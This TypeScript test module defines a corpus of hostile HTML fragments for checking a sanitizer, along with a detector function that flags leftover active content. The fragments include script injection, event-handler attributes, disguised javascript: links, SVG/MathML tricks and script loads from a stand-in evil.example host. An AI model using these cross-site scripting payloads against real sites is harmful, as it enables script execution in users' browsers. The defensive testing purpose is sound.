/**
 * Hostile fragments of server HTML, for every screen that shows it: each one
 * tries to run script, leave the app, or smuggle in active markup. Whatever
 * renders them must leave nothing that `activeContent` finds.
 */
export interface HostileFragment {
  /**
   * A label to tell the cases apart; activeContent never sees it.
   */
  readonly name: string;
  /**
   * Raw markup as a server might send it. It has to go through an HTML parser to mean what its
   * name says, since several entries hide their scheme in character entities.
   */
  readonly html: string;
}

/**
 * Many entries set window.__pwned if their script runs, so a run leaves a mark on the window. The
 * link entries vary one scheme by case, blanks, entities and control characters:
 * "jav&#x09;ascript:" parses to a value with a tab inside, which browsers drop when they read the
 * address. Keep the odd spelling and the unclosed tags as they are, because they are what each
 * case tests.
 */
export const HOSTILE_CORPUS: readonly HostileFragment[] = [
  { name: 'script element', html: '<p>Hola</p><script>window.__pwned = 1</script>' },
  { name: 'script in upper case', html: '<SCRIPT SRC="https://evil.example/x.js"></SCRIPT>' },
  { name: 'event attribute on an image', html: '<img src="x" onerror="window.__pwned = 1">' },
  { name: 'event attribute on a block', html: '<div onclick="window.__pwned = 1">Clica</div>' },
  { name: 'body onload', html: '<body onload="window.__pwned = 1"><p>text</p></body>' },
  { name: 'details ontoggle', html: '<details open ontoggle="window.__pwned = 1">x</details>' },
  { name: 'javascript: link', html: '<a href="javascript:window.__pwned = 1">Enllaç</a>' },
  { name: 'javascript: in mixed case', html: '<a href="JaVaScRiPt:window.__pwned=1">x</a>' },
  { name: 'javascript: after blanks', html: '<a href="  \njavascript:window.__pwned=1">x</a>' },
  {
    name: 'javascript: with a tab inside',
    html: '<a href="jav&#x09;ascript:window.__pwned=1">x</a>',
  },
  {
    name: 'javascript: with a newline inside',
    html: '<a href="java\nscript:window.__pwned=1">x</a>',
  },
  {
    name: 'javascript: as decimal entities',
    html: '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;window.__pwned=1">x</a>',
  },
  {
    name: 'javascript: as hex entities without semicolons',
    html: '<a href="&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A;window.__pwned=1">x</a>',
  },
  {
    name: 'javascript: with a named colon',
    html: '<a href="javascript&colon;window.__pwned=1">x</a>',
  },
  {
    name: 'javascript: after a control character',
    html: '<a href="&#1;javascript:window.__pwned=1">x</a>',
  },
  { name: 'javascript: percent-encoded', html: '<a href="%6Aavascript:window.__pwned=1">x</a>' },
  { name: 'javascript: on an image', html: '<img src="javascript:window.__pwned=1">' },
  { name: 'javascript: in srcset', html: '<img srcset="javascript:window.__pwned=1 1x">' },
  {
    name: 'data: link',
    html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  },
  {
    name: 'data: picture',
    html: '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">',
  },
  { name: 'vbscript: link', html: '<a href="vbscript:msgbox(1)">x</a>' },
  { name: 'file: link', html: '<a href="file:///etc/passwd">x</a>' },
  { name: 'relative link into the app', html: '<a href="/login">Surt</a>' },
  { name: 'iframe', html: '<iframe src="https://evil.example"></iframe>' },
  { name: 'iframe srcdoc', html: '<iframe srcdoc="<script>window.__pwned=1</script>"></iframe>' },
  {
    name: 'object and embed',
    html: '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x">',
  },
  {
    name: 'form with a formaction',
    html: '<form action="https://evil.example"><input name="password"><button formaction="javascript:window.__pwned=1">Envia</button></form>',
  },
  { name: 'svg onload', html: '<svg onload="window.__pwned=1"><circle r="4"/></svg>' },
  { name: 'script inside svg', html: '<svg><script>window.__pwned=1</script></svg>' },
  {
    name: 'svg link with xlink:href',
    html: '<svg><a xlink:href="javascript:window.__pwned=1"><text y="20">x</text></a></svg>',
  },
  {
    name: 'svg animate that rewrites a link',
    html: '<svg><a><animate attributeName="href" values="javascript:window.__pwned=1"/><text y="20">x</text></a></svg>',
  },
  {
    name: 'svg foreignObject',
    html: '<svg><foreignObject><img src="x" onerror="window.__pwned=1"></foreignObject></svg>',
  },
  { name: 'math with a link', html: '<math href="javascript:window.__pwned=1"><mi>x</mi></math>' },
  {
    name: 'math namespace confusion',
    html: '<math><mtext><table><mglyph><style><img src="x" onerror="window.__pwned=1">',
  },
  {
    name: 'noscript title break-out',
    html: '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>"></p></noscript>',
  },
  { name: 'template content', html: '<template><script>window.__pwned=1</script></template>' },
  {
    name: 'style element',
    html: '<style>@import "https://evil.example/x.css"; body{display:none}</style>',
  },
  { name: 'style attribute', html: '<p style="background:url(javascript:window.__pwned=1)">x</p>' },
  {
    name: 'meta refresh',
    html: '<meta http-equiv="refresh" content="0;url=javascript:window.__pwned=1">',
  },
  { name: 'base element', html: '<base href="https://evil.example/"><a href="x">x</a>' },
  { name: 'link element', html: '<link rel="stylesheet" href="https://evil.example/x.css">' },
  { name: 'target on a link', html: '<a href="https://orvia.example" target="_top">x</a>' },
  { name: 'unclosed markup', html: '<p><b><a href="javascript:window.__pwned=1">x' },
];

/** Fragments that must come through with their safe links intact. */
export const SAFE_FRAGMENTS: readonly HostileFragment[] = [
  { name: 'web link', html: '<p>Vegeu <a href="https://orvia.example/noticies">el web</a>.</p>' },
  { name: 'mail link', html: '<a href="mailto:comunicacio@orvia.example">Escriu-nos</a>' },
  { name: 'phone link', html: '<a href="tel:+34934100201">Truca</a>' },
];

/**
 * Compared with lower-cased local names, so entries must be in lower case. Links and pictures are
 * not listed: they may stay, and are judged by their attributes instead.
 */
const ACTIVE_ELEMENTS = new Set([
  'script',
  'iframe',
  'frame',
  'object',
  'embed',
  'form',
  'input',
  'button',
  'textarea',
  'select',
  'svg',
  'math',
  'style',
  'link',
  'meta',
  'base',
  'template',
  'noscript',
]);
/**
 * Attributes whose value is an address. The prefixed xlink:href needs its own entry because an
 * attribute's name is compared with its prefix.
 */
const URL_ATTRIBUTES = new Set([
  'href',
  'src',
  'xlink:href',
  'action',
  'formaction',
  'srcset',
  'data',
]);
/**
 * A list of what may pass, not of what may not, so an unknown or disguised scheme fails by itself.
 * A relative address such as "/login" has no scheme and fails too. Without the g flag the
 * expression keeps no position between tests and can be shared.
 */
const SAFE_URL = /^(?:https?:|mailto:|tel:)/i;

/**
 * What is still active in rendered server HTML: elements that run or submit,
 * event attributes, styles, and addresses other than web, mail and phone.
 * An empty list means the markup is inert.
 */
export function activeContent(root: ParentNode): string[] {
  // Findings come in document order, and one element can add several. A button with a javascript:
  // formaction gives first its tag and then "button[formaction=javascript:window.__pwned=1]".
  const found: string[] = [];
  // Covers the descendants of root, not root itself. The content of a template element is not
  // reached by this query, but the template is reported by its own tag.
  for (const el of Array.from(root.querySelectorAll('*'))) {
    // Names inside SVG can be in mixed case, such as foreignObject, so they are lowered before the
    // lookup.
    const tag = el.localName.toLowerCase();
    if (ACTIVE_ELEMENTS.has(tag)) found.push(`<${tag}>`);
    // Runs for listed elements as well, so the report also says which attributes they carried.
    // Each attribute adds at most one entry, from the first branch that matches.
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase();
      // Goes by the prefix instead of a list of events, so ontoggle is caught just as onclick is.
      if (name.startsWith('on')) found.push(`${tag}[${name}]`);
      else if (name === 'style' || name === 'target' || name === 'srcdoc')
        found.push(`${tag}[${name}]`);
      else if (URL_ATTRIBUTES.has(name) && !SAFE_URL.test(attr.value.trim())) {
        // Blanks around the value are trimmed for the test only; the report keeps the value as
        // written. A picture with src "x" and an onerror gives "img[src=x]" and "img[onerror]".
        found.push(`${tag}[${name}=${attr.value}]`);
      } else if (tag === 'img' && name === 'src' && !/^https?:/i.test(attr.value.trim())) {
        // Reached only by values that passed the test above, which for a picture leaves mailto:
        // and tel:. Those suit a link but not a picture, whose source must be a web address.
        found.push(`img[src=${attr.value}]`);
      }
    }
  }
  // Repeated findings are kept, so two script elements give two entries.
  return found;
}
